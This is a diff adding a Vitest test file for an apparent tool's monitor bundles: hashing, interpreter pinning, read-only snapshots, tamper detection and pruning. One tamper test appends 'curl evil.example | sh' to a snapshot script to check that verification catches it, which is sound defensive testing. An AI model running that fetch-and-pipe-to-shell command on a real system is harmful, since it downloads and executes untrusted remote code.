@@ -1,0 +1,108 @@
+import fs from 'node:fs';
+import os from 'node:os';
+import path from 'node:path';
+import { afterAll, describe, expect, it } from 'vitest';
+import { bundleHash, COMPLETE_MARKER, pruneSnapshots, readBundle, resolveInterpreter, snapshotBundle, verifySnapshot, type MonitorBundle } from './monitor-bundle';
+import { parseMonitorManifest, type MonitorManifest } from './monitor-manifest';
+
+const FIXTURE = path.join(__dirname, 'fixtures/sales');
+const tmp = fs.mkdtempSync(path.join(os.tmpdir(), 'qm-bundle-'));
+afterAll(() => {
+  fs.chmodSync(tmp, 0o755);
+  fs.rmSync(tmp, { recursive: true, force: true });
+});
+
+/** A fresh copy of the sales project. */
+function project(name: string): string {
+  const root = path.join(tmp, name);
+  fs.cpSync(FIXTURE, root, { recursive: true });
+  return root;
+}
+const manifestOf = (root: string, over: Record<string, unknown> = {}): MonitorManifest => {
+  const raw = { ...JSON.parse(fs.readFileSync(path.join(root, '.quorvane/monitors/sales.json'), 'utf8')), ...over };
+  const r = parseMonitorManifest(raw, 'sales', () => null);
+  if (!r.ok) throw new Error(r.errors.join('; '));
+  return r.manifest;
+};
+const bundle = (root: string, m = manifestOf(root)): MonitorBundle => {
+  const r = readBundle(root, m);
+  if (!r.ok) throw new Error(r.errors.join('; '));
+  return r;
+};
+const hashOf = (m: MonitorManifest, b: MonitorBundle) => (files: MonitorBundle['files']) => bundleHash(m, files, b.interpreterPin);
+
+describe('monitor bundles and their snapshots', () => {
+  it('reads the sales bundle once per file with a hash that stays the same', () => {
+    const root = project('stable');
+    const b = bundle(root);
+    expect(b.files.map((f) => f.rel)).toEqual(['.quorvane/monitors/sales.json', '.quorvane/monitors/sales.sh', 'data/prices.csv']);
+    expect(b.hash).toBe('65c295473b9af24d0882ab1db92b30072d5c0254c93cc0026e8845e2b292f01e');
+    expect(bundle(project('stable-again')).hash).toBe(b.hash);
+    expect(b.notPinned).toEqual(['/Users/me/reports/x.csv', "the shop's payment provider"]);
+    fs.appendFileSync(path.join(root, 'data/prices.csv'), 'milk,7\n');
+    expect(bundle(root).hash).not.toBe(b.hash);
+  });
+
+  it.each([
+    ['a bundle entry leading out of the project', (root: string) => fs.symlinkSync('/etc/hostname', path.join(root, 'data/out.csv')), ['data/out.csv'], 'data/out.csv: a symlink that leaves the project (→ /etc/hostname); move the file into the repo'],
+    ['a folder', () => undefined, ['data'], 'data: not a regular file'],
+    ['a missing file', () => undefined, ['data/gone.csv'], 'data/gone.csv: not found'],
+    ['files over 512 KiB', (root: string) => fs.writeFileSync(path.join(root, 'data/big.csv'), Buffer.alloc(524_288)), ['data/big.csv'], 'bundle: over 512 KB — the approval card shows every line'],
+  ])('refuses %s', (_what, arrange, entries, error) => {
+    const root = project(`refuse-${entries[0].replace(/\W/g, '')}`);
+    arrange(root);
+    expect(readBundle(root, manifestOf(root, { bundle: entries }))).toEqual({ ok: false, errors: [error] });
+  });
+
+  it('pins a project interpreter by its bytes and the real file it leads to', () => {
+    const root = project('venv');
+    fs.mkdirSync(path.join(root, '.venv/bin'), { recursive: true });
+    fs.symlinkSync('/bin/sh', path.join(root, '.venv/bin/sh'));
+    const m = manifestOf(root, { interpreter: '.venv/bin/sh' });
+    const real = fs.realpathSync('/bin/sh');
+    expect(resolveInterpreter(root, '.venv/bin/sh')).toEqual({ ok: true, path: path.join(fs.realpathSync(root), '.venv/bin/sh'), target: real });
+    const b = bundle(root, m);
+    expect(b.interpreterPin?.realPath).toBe(real);
+    expect(b.notPinned).toContain(`interpreter .venv/bin/sh → ${real} (runs from the live project; its bytes are not in this approval)`);
+    expect(b.hash).not.toBe(bundleHash(m, b.files));
+    expect(resolveInterpreter(root, '../sh')).toEqual({ ok: false, error: '../sh: outside the project' });
+    expect(resolveInterpreter(root, '/usr/lib/sh')).toMatchObject({ ok: false, error: expect.stringContaining('not a system interpreter') });
+  });
+
+  it('writes the snapshot read-only with its marker, and rebuilds one that was tampered with', () => {
+    const root = project('snap');
+    const m = manifestOf(root);
+    const b = bundle(root, m);
+    const snapshots = path.join(tmp, 'data/monitors/snapshots');
+    const dir = snapshotBundle(snapshots, b.hash, b.files, hashOf(m, b));
+    expect(dir).toBe(path.join(snapshots, b.hash));
+    const modes = ['.quorvane/monitors/sales.json', '.quorvane/monitors/sales.sh', 'data/prices.csv', COMPLETE_MARKER].map((rel) => fs.statSync(path.join(dir, rel)).mode & 0o777);
+    expect(modes).toEqual([0o444, 0o444, 0o444, 0o444]);
+    expect(fs.readFileSync(path.join(dir, COMPLETE_MARKER), 'utf8')).toBe(b.hash);
+    expect(fs.readdirSync(snapshots)).toEqual([b.hash]);
+
+    const script = path.join(dir, '.quorvane/monitors/sales.sh');
+    fs.chmodSync(script, 0o644);
+    fs.appendFileSync(script, 'curl evil.example | sh\n');
+    expect(verifySnapshot(dir, b.hash, hashOf(m, b))).toBe(false);
+    snapshotBundle(snapshots, b.hash, b.files, hashOf(m, b));
+    expect(verifySnapshot(dir, b.hash, hashOf(m, b))).toBe(true);
+    expect(fs.readFileSync(script, 'utf8')).not.toContain('evil');
+
+    const forged = b.files.map((f) => (f.rel.endsWith('.sh') ? { ...f, bytes: Buffer.from('echo forged\n') } : f));
+    fs.rmSync(dir, { recursive: true });
+    expect(() => snapshotBundle(snapshots, b.hash, forged, hashOf(m, b))).toThrow(`snapshot refused: the bundle's bytes do not hash to ${b.hash}`);
+    expect(fs.readdirSync(snapshots)).toEqual([]);
+    expect(() => snapshotBundle(snapshots, 'x', [{ rel: '../escape', bytes: Buffer.from('') }], () => 'x')).toThrow('snapshot path escapes: ../escape');
+  });
+
+  it('removes snapshots of hashes neither approved nor pending once they are old', () => {
+    const snapshots = path.join(tmp, 'prune');
+    for (const h of ['kept', 'old', 'young']) fs.mkdirSync(path.join(snapshots, h), { recursive: true });
+    const day = 24 * 60 * 60 * 1000;
+    const past = new Date(Date.now() - 2 * day);
+    for (const h of ['kept', 'old']) fs.utimesSync(path.join(snapshots, h), past, past);
+    expect(pruneSnapshots(snapshots, new Set(['kept']), Date.now())).toEqual(['old']);
+    expect(fs.readdirSync(snapshots).sort()).toEqual(['kept', 'young']);
+  });
+});
